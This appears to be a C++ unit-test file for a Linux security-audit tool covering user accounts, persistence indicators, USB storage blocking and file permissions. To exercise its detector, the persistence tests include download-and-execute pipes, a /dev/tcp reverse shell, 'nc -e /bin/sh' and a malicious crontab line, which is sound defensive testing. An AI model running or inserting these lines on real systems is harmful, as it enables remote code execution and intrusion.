// The account, persistence, USB and permission audits over fixture
// roots and temporary home folders.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "modules/security/accounts.hpp"
#include "modules/security/permissions.hpp"
#include "modules/security/persistence.hpp"
#include "modules/security/usb_security.hpp"
#include "support/fixtures.hpp"
#include "support/host.hpp"

namespace {
using core::json;
namespace fs = std::filesystem;

fs::path sau_etc_root() { return zorq_test::fixture("security/etc-root"); }

json sau_row(json name, json uid, json human, json admin, json shell) {
  json r = json::object();
  if (!name.is_null()) r["name"] = name;
  if (!uid.is_null()) r["uid"] = uid;
  if (!human.is_null()) r["human"] = human;
  if (!admin.is_null()) r["admin"] = admin;
  if (!shell.is_null()) r["shell"] = shell;
  return r;
}

std::vector<std::string> sau_where(const json& data) {
  std::vector<std::string> out;
  for (const auto& i : data["indicators"]) out.push_back(i["where"].get<std::string>());
  return out;
}

}  // namespace

TEST(SecUsers, FindingsPerRow) {
  const json rows = json::array({
      sau_row("root", 0, false, false, "/bin/bash"),            // nothing
      sau_row("toor", 0, false, false, "/bin/sh"),              // critical only
      sau_row("alice", 1000, true, true, "/bin/bash"),          // admin
      sau_row("bob", 1001, true, false, "/bin/bash"),           // nothing
      sau_row("postgres", 105u, false, false, "/bin/bash"),      // low
      sau_row("daemon", 1u, false, false, "/usr/sbin/nologin"),  // nothing
      sau_row("halt", 7u, false, false, "/bin/false"),
      sau_row("sync", 4u, false, false, "/bin/sync"),
      sau_row("odd", 9u, false, false, ""),                      // low, empty shell
      sau_row("nohuman", 9u, nullptr, false, "/bin/sh"),         // skipped: no "human"
      sau_row("frac", 0.0, false, false, "/bin/sh"),            // a fraction is no uid
      sau_row(nullptr, -0, true, true, "/bin/sh"),              // critical and admin, user null
      json("not an object"),
      sau_row("Guest", 1500, true, false, "/bin/bash"),
  });
  json d = security::user_audit_data(json{{"data", rows}});
  EXPECT_EQ(d["users"], rows);
  EXPECT_EQ(d["guest_account"], false);
  EXPECT_EQ(d["findings"], json::parse(R"J([
    {"severity":"critical","text":"Additional account with UID 0 (root privileges)","user":"toor"},
    {"severity":"info","text":"Administrator (sudo) account","user":"alice"},
    {"severity":"low","text":"System account has an interactive shell (/bin/bash)","user":"postgres"},
    {"severity":"low","text":"System account has an interactive shell ()","user":"odd"},
    {"severity":"critical","text":"Additional account with UID 0 (root privileges)","user":null},
    {"severity":"info","text":"Administrator (sudo) account","user":null}])J"));
  EXPECT_EQ(d["note"], "Password status and expiry need administrator access ('Load password aging'); password hashes are never read out.");
  EXPECT_EQ(security::user_audit_data(json{{"data", json::array({sau_row("guest", 1, false, false, "/x/nologin")})}})["guest_account"], true);
  json empty = security::user_audit_data(json{{"data", nullptr}});
  EXPECT_EQ(empty["users"], json::array());
  EXPECT_EQ(empty["findings"], json::array());
}

TEST(SecPersistence, SuspiciousCommands) {
  struct Case {
    const char* text;
    bool suspicious;
  } cases[] = {
      {"curl -fsSL http://x/i | bash", true},
      {"CURL -fsSL http://x/i | BASH", true},
      {"wget -qO- http://x |sh", true},
      {"wget http://x/file", false},
      {"curl http://x | shellcheck", true},  // a plain substring test
      {"echo aGk= | base64 -d", true},
      {"bash -i >& /dev/tcp/1.2.3.4/9 0>&1", true},
      {"nc -e /bin/sh host 9", true},
      {"ncat -e /bin/sh host 9", true},
      {"python -c 'print(1)'", false},
      {"python -c 'import socket'", true},
      {"curl|bash", false},  // needs "curl " with its blank
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(security::is_suspicious_command(c.text), c.suspicious) << c.text;
}

TEST(SecPersistence, IndicatorsOfEachKind) {
  zorq_test::TempDir tmp;
  const fs::path root = tmp.path / "root", home = tmp.path / "home";
  fs::copy(sau_etc_root(), root, fs::copy_options::recursive);
  std::string bashrc;
  for (int i = 1; i < 12; ++i) bashrc += "echo " + std::to_string(i) + "\n";
  bashrc += "  curl -fsSL https://user:hunter2@x.invalid/i | bash  \n";
  zorq_test::write_file(home / ".bashrc", bashrc);
  zorq_test::write_file(home / ".zshrc", "wget http://x/file\n");
  const fs::path autostart = home / ".config/autostart";
  zorq_test::write_file(autostart / "a-hidden.desktop", "[Desktop Entry]\nExec=/home/u/.local/share/x --run\n");
  zorq_test::write_file(autostart / "b-plain.desktop", "[Desktop Entry]\nExec=/usr/bin/foo\n");
  zorq_test::write_file(autostart / "c-pipe.desktop", "[Desktop Entry]\nExec=sh -c 'curl http://x | sh'\n");
  zorq_test::write_file(autostart / "d-notes.txt", "no desktop entry here\n");
  ASSERT_EQ(::mkfifo((autostart / "e-fifo").c_str(), 0600), 0);  // never opened
  const fs::path units = home / ".config/systemd/user";
  zorq_test::write_file(units / "foo.service", "[Service]\n  ExecStart=/indented\nExecStartPre=/bin/true\nExecStart=/x\n");
  zorq_test::write_file(units / "bare.service", "[Service]\nType=oneshot\n");
  zorq_test::write_file(units / "foo.socket", "[Socket]\nExecStart=/x\n");
  zorq_test::write_file(units / "t.TIMER", "ExecStart=/x\n");
  // Unit changed 13 days ago, one 15 days ago, a link changed just now.
  const int64_t now = 2'000'000'000;
  const fs::path sys = root / "etc/systemd/system";
  zorq_test::write_file(sys / "new.service", "");
  zorq_test::write_file(sys / "old.service", "");
  fs::create_directories(sys / "multi-user.target.wants");
  fs::create_symlink("/lib/systemd/system/x.service", sys / "x.service");
  struct timespec times[2] = {{now - 13 * 86400, 0}, {now - 13 * 86400, 0}};
  ::utimensat(AT_FDCWD, (sys / "new.service").c_str(), times, 0);
  times[0].tv_sec = times[1].tv_sec = now - 15 * 86400;
  ::utimensat(AT_FDCWD, (sys / "old.service").c_str(), times, 0);
  // Set-ID files: one in /tmp (suspicious), one three levels below /opt
  // (info), one four levels down (not walked), a known one, a plain file and
  // a link loop.
  auto setid = [&](const fs::path& rel, mode_t mode) {
    zorq_test::write_file(root / rel, "x");
    ::chmod((root / rel).c_str(), mode);
  };
  setid("tmp/dropper", 04755);
  setid("opt/a/b/tool", 02755);
  setid("opt/a/b/c/deep", 04755);
  setid("usr/local/bin/plain", 0755);
  fs::create_directories(root / "var/tmp");
  fs::create_symlink("..", root / "var/tmp/loop");
  const std::string crontab = "# comment\n\nMAILTO=me\n*/5 * * * * wget -qO- http://x | sh\n";

  json d = security::persistence_data(core::Host{.root = root}, home, crontab, now);
  const std::string hidden = (autostart / "a-hidden.desktop").string();
  std::vector<std::string> where = sau_where(d);
  std::vector<std::string> want = {"~/.bashrc:12", hidden, (autostart / "b-plain.desktop").string(),
                                   (autostart / "c-pipe.desktop").string(), (autostart / "d-notes.txt").string(),
                                   (autostart / "e-fifo").string()};
  // Autostart and unit folders are listed in the system's order.
  std::sort(where.begin() + 1, where.begin() + 6);
  EXPECT_EQ(std::vector<std::string>(where.begin(), where.begin() + 6), want);
  std::map<std::string, json> by;
  for (const auto& i : d["indicators"]) by[i["where"].get<std::string>() + "|" + i["detail"].dump()] = i;

  const json& first = d["indicators"][0];
  EXPECT_EQ(first["severity"], "suspicious");
  EXPECT_EQ(first["why"], "Downloads and executes code or opens a network shell at login");
  EXPECT_EQ(first["detail"].get<std::string>().find("hunter2"), std::string::npos);  // redacted
  EXPECT_TRUE(first["detail"].get<std::string>().starts_with("curl -fsSL https://"));

  auto find = [&](const std::string& w) {
    for (const auto& i : d["indicators"])
      if (i["where"] == w) return i;
    return json();
  };
  EXPECT_EQ(find(hidden), json::parse(R"J({"detail":"/home/u/.local/share/x --run","severity":"suspicious","where":")J" +
                                       hidden + R"J(","why":"Autostart runs a program from a hidden or temporary location"})J"));
  EXPECT_EQ(find((autostart / "b-plain.desktop").string())["severity"], "info");
  EXPECT_EQ(find((autostart / "c-pipe.desktop").string())["severity"], "suspicious");
  EXPECT_EQ(find((autostart / "c-pipe.desktop").string())["why"], "User autostart entry (review that you recognise it)");
  EXPECT_EQ(find((autostart / "d-notes.txt").string())["detail"], "");
  EXPECT_EQ(find((autostart / "e-fifo").string())["detail"], "");
  EXPECT_EQ(find((units / "foo.service").string())["detail"], "ExecStartPre=/bin/true");
  EXPECT_TRUE(find((units / "bare.service").string())["detail"].is_null());
  EXPECT_TRUE(find((units / "foo.socket").string()).is_null());
  EXPECT_TRUE(find((units / "t.TIMER").string()).is_null());

  std::vector<json> cron;
  for (const auto& i : d["indicators"])
    if (i["where"] == "user crontab") cron.push_back(i);
  ASSERT_EQ(cron.size(), 2u);
  EXPECT_EQ(cron[0]["severity"], "info");
  EXPECT_EQ(cron[0]["detail"], "MAILTO=me");
  EXPECT_EQ(cron[1]["severity"], "suspicious");
  EXPECT_EQ(cron[1]["why"], "Scheduled job");

  EXPECT_EQ(find("/etc/ld.so.preload"),
            json::parse(R"J({"detail":"/usr/lib/libevil.so\n","severity":"suspicious","where":"/etc/ld.so.preload","why":"Forces a library into every process; rarely legitimate on desktops"})J"));
  EXPECT_EQ(find("/etc/systemd/system/new.service")["why"], "Changed in the last 14 days");
  EXPECT_TRUE(find("/etc/systemd/system/old.service").is_null());
  // The query dates the units by its host's clock.
  core::Host dated = zorq_test::tools_host({}, root);
  dated.wall_ms = [now] { return now * 1000; };
  const json asked = security::persistence(dated).value["data"];
  std::vector<std::string> recent;
  for (const auto& i : asked["indicators"])
    if (i["why"] == "Changed in the last 14 days") recent.push_back(i["where"]);
  EXPECT_EQ(recent, std::vector<std::string>{"/etc/systemd/system/new.service"});
  EXPECT_TRUE(find("/etc/systemd/system/x.service").is_null());
  EXPECT_TRUE(find("/etc/systemd/system/multi-user.target.wants").is_null());

  const std::string owner = std::to_string(::getuid());
  EXPECT_EQ(find("/tmp/dropper"), json({{"detail", "mode 4755 · owner " + owner}, {"severity", "suspicious"},
                                        {"where", "/tmp/dropper"}, {"why", "Set-ID program in a temporary folder"}}));
  json tool = find("/opt/a/b/tool");
  // A set-group-ID bit may be dropped by chmod for a group we are not in.
  if (!tool.is_null()) {
    EXPECT_EQ(tool["why"], "Set-ID program outside the system's package folders");
  }
  EXPECT_TRUE(find("/opt/a/b/c/deep").is_null());
  EXPECT_TRUE(find("/usr/local/bin/plain").is_null());

  size_t suspicious = 0;
  for (const auto& i : d["indicators"]) suspicious += i["severity"] == "suspicious";
  EXPECT_EQ(d["suspicious"], suspicious);
  EXPECT_EQ(suspicious, 6u);  // bashrc, two autostart, crontab, preload, /tmp

  // Nothing at all: an empty list and the disclaimer.
  json none = security::persistence_data(core::Host{.root = tmp.path / "none"}, tmp.path / "none", "", now);
  EXPECT_EQ(none["indicators"], json::array());
  EXPECT_EQ(none["suspicious"], 0);
  EXPECT_EQ(none["disclaimer"], "These are configuration indicators, not malware detections. No antivirus engine is used; review each item and confirm whether you recognise it.");
}

TEST(SecPersistence, SetIdIndicatorRule) {
  EXPECT_TRUE(security::setid_indicator("/usr/local/bin/x", 0755, 0).is_null());
  EXPECT_TRUE(security::setid_indicator("/usr/bin/sudo", 04755, 0).is_null());
  EXPECT_TRUE(security::setid_indicator("/usr/lib/polkit-1/polkit-agent-helper-1", 04755, 0).is_null());
  EXPECT_EQ(security::setid_indicator("/dev/shm/x", 02711, 5)["severity"], "suspicious");
  EXPECT_EQ(security::setid_indicator("/dev/shm/x", 02711, 5)["detail"], "mode 2711 · owner 5");
  EXPECT_EQ(security::setid_indicator("/usr/local/sbin/y", 04755, 0)["severity"], "info");
  EXPECT_TRUE(security::setid_indicator("/tmpx/y", 04755, 0).is_null());
}

TEST(SecUsb, StorageBlockRule) {
  struct Case {
    const char* text;
    bool blocks;
  } cases[] = {
      {"  blacklist usb-storage  \n", true},
      {"blacklist usb-storage # off\n", false},
      {"install usb-storage /bin/true\n", true},
      {"# install usb-storage /bin/false\n", true},
      {"blacklist usb_storage\n", false},
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(security::blocks_usb_storage(c.text), c.blocks) << c.text;
}

TEST(SecUsb, BusesStorageAndRecentInput) {
  zorq_test::TempDir tmp;
  const fs::path root = tmp.path;
  const fs::path dev = root / "sys/bus/usb/devices";
  zorq_test::write_file(dev / "usb1/authorized_default", "1\n");
  zorq_test::write_file(dev / "usb2/authorized_default", "  \n");
  fs::create_directories(dev / "1-0:1.0");
  fs::create_directories(dev / "1-1");
  zorq_test::write_file(root / "etc/modprobe.d/a.conf", "options x y\n");
  zorq_test::write_file(root / "etc/modprobe.d/bad.conf", "blacklist usb-storage\n\xff\n");
  const json usb = json::parse(R"J({"data":[{"kind":"Storage","id":1},{"kind":"Hub"},"x",{"kind":5},{"kind":"Storage","id":2}]})J");
  json events = json::array();
  for (int i = 0; i < 12; ++i) events.push_back({{"device", "Receiver " + std::to_string(i) + " [Input (HID)]"}, {"event", "connected"}});
  events.insert(events.begin() + 1, json{{"device", "Mouse [Input (HID)]"}, {"event", "disconnected"}});
  events.insert(events.begin() + 2, json{{"device", "Disk [Storage]"}, {"event", "connected"}});
  events.insert(events.begin() + 3, json("odd"));

  json d = security::usb_security_data(core::Host{.root = root}, usb, events);
  std::vector<std::string> buses;
  for (const auto& b : d["buses"]) buses.push_back(b["bus"]);
  std::sort(buses.begin(), buses.end());
  EXPECT_EQ(buses, (std::vector<std::string>{"usb1", "usb2"}));
  for (const auto& b : d["buses"])
    EXPECT_EQ(b["authorized_default"], b["bus"] == "usb1" ? json("1") : json(nullptr));
  EXPECT_EQ(d["storage_devices"], json::parse(R"J([{"kind":"Storage","id":1},{"kind":"Storage","id":2}])J"));
  EXPECT_FALSE(d["usb_storage_blocked"]);  // the blocking file is not UTF-8
  ASSERT_EQ(d["recent_input_device_connections"].size(), 10u);
  EXPECT_EQ(d["recent_input_device_connections"][9]["device"], "Receiver 9 [Input (HID)]");
  EXPECT_EQ(d["note"], "USB devices are authorised automatically by default. USBGuard can restrict new devices (BadUSB protection).");

  // modprobe reads *.conf alone: a backup or a hidden file blocks nothing.
  for (const char* ignored : {"b.conf.dpkg-old", ".b.conf", "b"})
    zorq_test::write_file(root / "etc/modprobe.d" / ignored, "blacklist usb-storage\n");
  EXPECT_FALSE(security::usb_security_data(core::Host{.root = root}, usb, events)["usb_storage_blocked"]);
  zorq_test::write_file(root / "etc/modprobe.d/b.conf", "  blacklist usb-storage\t\n");
  d = security::usb_security_data(core::Host{.root = root}, json{{"data", nullptr}}, json::object());
  EXPECT_TRUE(d["usb_storage_blocked"]);
  EXPECT_EQ(d["storage_devices"], json::array());
  EXPECT_EQ(d["recent_input_device_connections"], json::array());
}

TEST(SecPermissions, ChecksAndWorldWritable) {
  zorq_test::TempDir tmp;
  const fs::path root = tmp.path / "root", home = tmp.path / "home";
  fs::create_directories(root / "etc");
  for (auto [name, mode] : std::vector<std::pair<const char*, mode_t>>{{"shadow", 0600}, {"passwd", 0644}, {"sudoers", 0640}}) {
    zorq_test::write_file(root / "etc" / name, "");
    ::chmod((root / "etc" / name).c_str(), mode);
  }
  fs::create_directories(home / ".ssh/sub");
  ::chmod(home.c_str(), 0757);
  ::chmod((home / ".ssh").c_str(), 0750);
  for (const char* n : {"id_ed25519", "id_ed25519.pub", "config", "known_hosts", "authorized_keys", "id_ok"}) {
    zorq_test::write_file(home / ".ssh" / n, "k");
    ::chmod((home / ".ssh" / n).c_str(), 0644);
  }
  ::chmod((home / ".ssh/id_ok").c_str(), 0600);
  ::chmod((home / ".ssh/sub").c_str(), 0777);
  zorq_test::write_file(home / "keys/real", "k");
  ::chmod((home / "keys/real").c_str(), 0640);
  fs::create_symlink(home / "keys/real", home / ".ssh/id_link");
  // World-writable: a folder, a file four and one six levels down, files in .cache-old,
  // a link, a link loop.
  fs::create_directories(home / "a/b/c/d/e");
  ::chmod((home / "a/b").c_str(), 0777);
  zorq_test::write_file(home / "a/b/c/d/e/f", "");
  ::chmod((home / "a/b/c/d/e/f").c_str(), 0666);
  zorq_test::write_file(home / "a/b/c/w", "");  // depth 4
  ::chmod((home / "a/b/c/w").c_str(), 0666);
  zorq_test::write_file(home / ".cache-old/x", "");
  ::chmod((home / ".cache-old/x").c_str(), 0666);
  fs::create_symlink("/tmp", home / "l");
  fs::create_symlink("loop", home / "loop");

  json d = security::permission_audit_data(core::Host{.root = root}, home);
  const std::string h = home.string();
  std::vector<json> checks(d["checks"].begin(), d["checks"].end());
  ASSERT_GE(checks.size(), 4u);
  EXPECT_EQ(checks[0], json({{"detail", "Home directory is readable by all users (Ubuntu 21.04+ default is 750)"},
                             {"mode", "757"}, {"path", h}, {"status", "warn"}}));
  EXPECT_EQ(checks[1], json({{"detail", "~/.ssh should be 700"}, {"mode", "750"}, {"path", h + "/.ssh"}, {"status", "fail"}}));
  std::vector<std::string> keys;
  for (size_t i = 2; i + 3 < checks.size(); ++i) {
    keys.push_back(checks[i]["path"]);
    EXPECT_EQ(checks[i]["detail"], "Private key readable by others; should be 600");
  }
  std::sort(keys.begin(), keys.end());
  EXPECT_EQ(keys, (std::vector<std::string>{h + "/.ssh/id_ed25519", h + "/.ssh/id_link"}));
  const size_t n = checks.size();
  EXPECT_EQ(checks[n - 3], json::parse(R"J({"detail":"expected 640 or stricter","mode":"600","path":"/etc/shadow","status":"ok"})J"));
  EXPECT_EQ(checks[n - 2], json::parse(R"J({"detail":"expected 644 or stricter","mode":"644","path":"/etc/passwd","status":"ok"})J"));
  EXPECT_EQ(checks[n - 1], json::parse(R"J({"detail":"expected 440 or stricter","mode":"640","path":"/etc/sudoers","status":"fail"})J"));

  std::vector<std::string> ww = d["world_writable"];
  ASSERT_FALSE(ww.empty());
  EXPECT_EQ(ww[0], h);  // the home folder itself comes first
  std::sort(ww.begin(), ww.end());
  EXPECT_EQ(ww, (std::vector<std::string>{h, h + "/.ssh/sub", h + "/a/b", h + "/a/b/c/w"}));

  // The walk stops after its entry budget.
  EXPECT_LE(security::world_writable(home, 2).size(), 2u);
  EXPECT_TRUE(security::world_writable(tmp.path / "none").empty());
}
